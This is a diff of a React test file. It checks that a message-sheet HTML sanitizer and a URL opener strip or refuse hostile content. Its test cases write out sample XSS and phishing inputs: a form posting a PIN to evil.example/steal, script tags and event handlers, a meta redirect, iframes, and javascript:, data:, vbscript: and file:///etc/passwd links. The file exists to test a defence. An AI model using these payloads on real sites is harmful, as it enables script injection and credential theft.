@@ -1,9 +1,11 @@
 // @vitest-environment jsdom
 import { act, cleanup, fireEvent, render, screen } from '@testing-library/react';
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
-import { NotificationCenter } from '../util';
-import { InternalSDK } from '../facade';
-import { installMemoryPlatform, type MemoryPlatform } from '../../platform';
+import { NotificationCenter, Util } from '../util';
+import { InternalSDK, UrlLauncher } from '../facade';
+import { LogDatabase } from '../storage';
+import { Platform, installMemoryPlatform, type MemoryPlatform } from '../../platform';
+import { platformUrlLauncher } from '../app/url_launching';
 import { ModalBottomSheet } from './modal_bottom_sheet';
 import { SheetLayer } from './sheet_layer';
 import { SheetNavigator } from './sheet_navigator';
@@ -62,9 +64,107 @@ describe('message sheet', () => {
     expect(body.innerHTML).not.toContain('onerror');
   });
 
+  const bodyOf = async (html: string): Promise<Element> => {
+    await act(async () => void ModalBottomSheet.showModal(html, null, 't', null));
+    return document.querySelector('[data-key="modal_bottom_sheet.body"]')!;
+  };
+
+  it.each([
+    ['a form posting to another site', '<form action="https://evil.example/steal" method="post"><input name="pin"><button>Send</button></form>Hello', 'form, input, button'],
+    ['a password field', 'PIN: <input type="password" name="pin">', 'input'],
+    ['a text area and a select', '<textarea>x</textarea><select><option>a</option></select>Hi', 'textarea, select, option'],
+    ['a remote image', 'Hi<img src="https://tracker.example/p.png"><picture><source srcset="https://t.example/a.png"></picture>', 'img, picture, source'],
+    ['a frame', 'Hi<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x">', 'iframe, object, embed'],
+    ['a full-screen overlay', '<div style="position:fixed;inset:0;z-index:9">Hi</div>', '[style]'],
+    ['a style sheet', '<style>body{display:none}</style><link rel="stylesheet" href="https://e.example/s.css">Hi', 'style, link'],
+    ['a redirect and a base', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">Hi', 'meta, base'],
+    ['scripts and handlers', '<script>alert(1)</script><b onclick="alert(1)" onmouseover="x()">Hi</b><svg><script>alert(1)</script></svg>', 'script, svg, [onclick], [onmouseover]'],
+    ['ids, classes and data attributes', '<span id="cookie" class="x" data-x="1" title="t">Hi</span>', '[id], [class], [data-x], [title]'],
+  ])('drops %s and keeps the text', async (_kind, html, forbidden) => {
+    const body = await bodyOf(html);
+    expect(body.querySelectorAll(forbidden)).toHaveLength(0);
+    expect(body.textContent).toMatch(/Hi|Hello|PIN/);
+  });
+
+  it('keeps text, formatting elements and links', async () => {
+    const body = await bodyOf('<p><b>bold</b> <i>it</i> <u>u</u><br><strong>s</strong></p><ul><li>one</li></ul><h3>T</h3><a href="https://club.example/rules">rules</a>');
+    expect([...body.querySelectorAll('*')].map((e) => e.tagName.toLowerCase())).toEqual(['p', 'b', 'i', 'u', 'br', 'strong', 'ul', 'li', 'h3', 'a']);
+    expect(body.querySelector('a')?.getAttribute('href')).toBe('https://club.example/rules');
+  });
+
+  it.each([
+    'javascript:alert(1)', 'JaVaScRiPt:alert(1)', ' javascript:alert(1)', 'java&#x09;script:alert(1)', '&#106;avascript:alert(1)',
+    'data:text/html,<script>alert(1)</script>', 'vbscript:msgbox(1)', 'file:///etc/passwd', '/relative/page', '#top',
+  ])('a link to %s keeps its text but loses its address', async (href) => {
+    const body = await bodyOf(`<a href="${href}" target="_top">tap</a>`);
+    const link = body.querySelector('a')!;
+    expect(link.textContent).toBe('tap');
+    expect(link.hasAttribute('href')).toBe(false);
+    expect(link.hasAttribute('target')).toBe(false);
+  });
+
   it('opens nothing from a screen that is gone', async () => {
     await act(async () => void ModalBottomSheet.showModal('b', { mounted: false }, 't', null));
     expect(screen.queryAllByTestId('modal-sheet')).toHaveLength(0);
+  });
+});
+
+describe('opening addresses', () => {
+  let platform: MemoryPlatform;
+  beforeEach(() => {
+    platform = installMemoryPlatform();
+    LogDatabase.resetForTests();
+    UrlLauncher.install(platformUrlLauncher);
+  });
+  afterEach(() => UrlLauncher.reset());
+
+  describe('links in the message sheet', () => {
+    const tap = async (html: string, selector: string): Promise<boolean> => {
+      await act(async () => void ModalBottomSheet.showModal(html, null, 't', null));
+      const target = document.querySelector(`[data-key="modal_bottom_sheet.body"] ${selector}`)!;
+      let navigated = true;
+      await act(async () => {
+        navigated = fireEvent.click(target);
+      });
+      return navigated;
+    };
+
+    it.each([
+      ['a web page', 'https://club.example/rules'],
+      ['an e-mail address', 'mailto:help@club.example'],
+      ['a phone number', 'tel:+41000000000'],
+    ])('a tap on a link to %s opens it outside the module, never in this frame', async (_kind, url) => {
+      expect(await tap(`<p>See <a href="${url}"><b>here</b></a></p>`, 'b')).toBe(false);
+      expect(platform.urlLauncher.launched).toEqual([{ url, inAppBrowser: false }]);
+    });
+
+    it('a tap on a link whose address was refused opens nothing and does not navigate', async () => {
+      expect(await tap('<a href="javascript:alert(1)">x</a>', 'a')).toBe(false);
+      expect(platform.urlLauncher.launched).toEqual([]);
+    });
+
+    it('a tap beside the links is left alone', async () => {
+      expect(await tap('<p>plain <a href="https://club.example">x</a></p>', 'p')).toBe(true);
+      expect(platform.urlLauncher.launched).toEqual([]);
+    });
+  });
+
+  describe('the website opener', () => {
+    it.each(['https://club.example', 'http://club.example/a?b=1', 'mailto:a@b.example', 'tel:+41000000000'])('opens %s', async (url) => {
+      await Util.openWebsite(url, true);
+      expect(platform.urlLauncher.launched).toEqual([{ url, inAppBrowser: true }]);
+    });
+
+    it.each([
+      'javascript:alert(1)', 'JAVASCRIPT:alert(1)', ' javascript:alert(1)', 'java\tscript:alert(1)', 'data:text/html,<b>x</b>',
+      'vbscript:msgbox(1)', 'file:///etc/passwd', 'blob:https://club.example/1', 'intent://x#Intent;end', '/relative', '',
+    ])('refuses %j for every caller and only logs it', async (url) => {
+      await Util.openWebsite(url);
+      await Util.openDynamicWebsite(url, { forceWebPage: true });
+      expect(await Platform.urlLauncher.launch(url, { inAppBrowser: false })).toBe(false);
+      expect(platform.urlLauncher.launched).toEqual([]);
+      expect(LogDatabase.instance.entries.some((e) => e.endsWith(`Can not launch url: ${url}`))).toBe(true);
+    });
   });
 });
 
